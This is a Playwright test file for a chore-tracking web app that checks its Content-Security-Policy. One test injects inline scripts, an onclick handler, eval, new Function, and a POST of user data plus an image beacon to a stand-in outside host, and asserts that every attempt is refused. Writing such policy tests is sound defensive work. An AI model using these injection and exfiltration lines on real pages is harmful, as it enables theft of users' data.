import type { Page } from "@playwright/test";
import { chore, chores_text, expect, household, keep_shared, open_app, test } from "./fixtures";
import { nav_item } from "./looks";

// Every test starts on Tuesday 10 March 2026, 09:00 UTC, in the UTC zone. Every browser test
// fails on what the page's Content-Security-Policy refuses (`policy_breaches` in fixtures.ts);
// these walk what it must let through, and show what it keeps out.
test.use({ timezoneId: "UTC" });

const dialog = (page: Page) => page.getByRole("dialog");

test("the start script, the screens, an award's fireworks and the share picture run within the policy", async ({
  page,
  policy_breaches,
}) => {
  await open_app(page, {
    tasks: chores_text(chore("wash-dishes", { done: [1] })),
    onboarding_init: null,
  });
  const shared = await keep_shared(page);
  await page.getByRole("button", { name: "Create First Chore" }).click();
  await page.getByRole("button", { name: /^Wash Dishes/ }).click();
  await page.getByRole("button", { name: "Mark As Done" }).click();
  await expect(dialog(page)).toBeVisible();
  // The fireworks, their sound and the box shown over them.
  await page.clock.runFor(2600);
  await dialog(page).getByRole("button", { name: "Close" }).click();
  await expect(
    dialog(page).getByRole("heading", { name: "Wash Dishes 2 Day Streak" }),
  ).toBeVisible();
  await dialog(page).getByRole("button", { name: "Share" }).click();
  await page.clock.runFor(100);
  // A PNG, its text drawn in the carried faces.
  const [picture] = await shared(1);
  expect(picture?.slice(1, 4)).toEqual([0x50, 0x4e, 0x47]);
  const faces = await page.evaluate(() =>
    [...document.fonts].filter(({ family }) => family.includes("Share Sans")).map((f) => f.status),
  );
  expect(faces).toEqual(["loaded", "loaded"]);
  await dialog(page).getByRole("button", { name: "Close" }).click();

  await nav_item(page, "My Stats").click();
  await expect(page.locator("#archive .stats-chart")).toBeVisible();
  await nav_item(page, /^Awards/).click();
  await expect(page.locator("#awards .award-item").first()).toBeVisible();
  await nav_item(page, "New Chore").click();
  await page.getByRole("button", { name: "Create Custom Chore" }).click();
  await nav_item(page, "Settings").click();
  await expect(page.getByRole("switch", { name: "Show Notifications" })).toBeVisible();
  await page.clock.runFor(1000);
  expect(policy_breaches).toEqual([]);
});

test("code put into the page does not run, and nothing is sent to another origin", async ({
  page,
  policy_breaches,
}) => {
  await page.addInitScript(() => {
    const refused: string[] = [];
    Object.assign(window, { e2e_refused: refused, e2e_ran: [] });
    document.addEventListener("securitypolicyviolation", (event) =>
      refused.push(event.effectiveDirective),
    );
  });
  await open_app(page, { tasks: household });
  await page.evaluate(() => {
    // From a timer of the page's, as injected code would run: the browser lets the test's own
    // evaluation make code from text.
    setTimeout(() => {
      const script = document.createElement("script");
      script.textContent = "e2e_ran.push('script')";
      document.body.append(script);
      const button = document.createElement("button");
      button.setAttribute("onclick", "e2e_ran.push('handler')");
      document.body.append(button);
      button.click();
      button.remove();
      // Refused by throwing: what counts is the refusal reported, and that nothing ran.
      const quietly = (attempt: () => void) => {
        try {
          attempt();
        } catch {
          return;
        }
      };
      quietly(() => eval("e2e_ran.push('eval')"));
      quietly(() => new Function("e2e_ran.push('function')")());
      void fetch("https://elsewhere.example/", { method: "POST", body: "chores" }).catch(
        () => undefined,
      );
      new Image().src = "https://elsewhere.example/pixel.png";
    }, 0);
  });
  await page.clock.runFor(10);

  const refused = () =>
    page.evaluate(() => (window as unknown as { e2e_refused: string[] }).e2e_refused.toSorted());
  await expect
    .poll(refused)
    .toEqual([
      "connect-src",
      "img-src",
      "script-src",
      "script-src",
      "script-src-attr",
      "script-src-elem",
    ]);
  expect(await page.evaluate(() => (window as unknown as { e2e_ran: string[] }).e2e_ran)).toEqual(
    [],
  );
  // The browser's word of these refusals is this test's subject, not a fault.
  policy_breaches.length = 0;
});
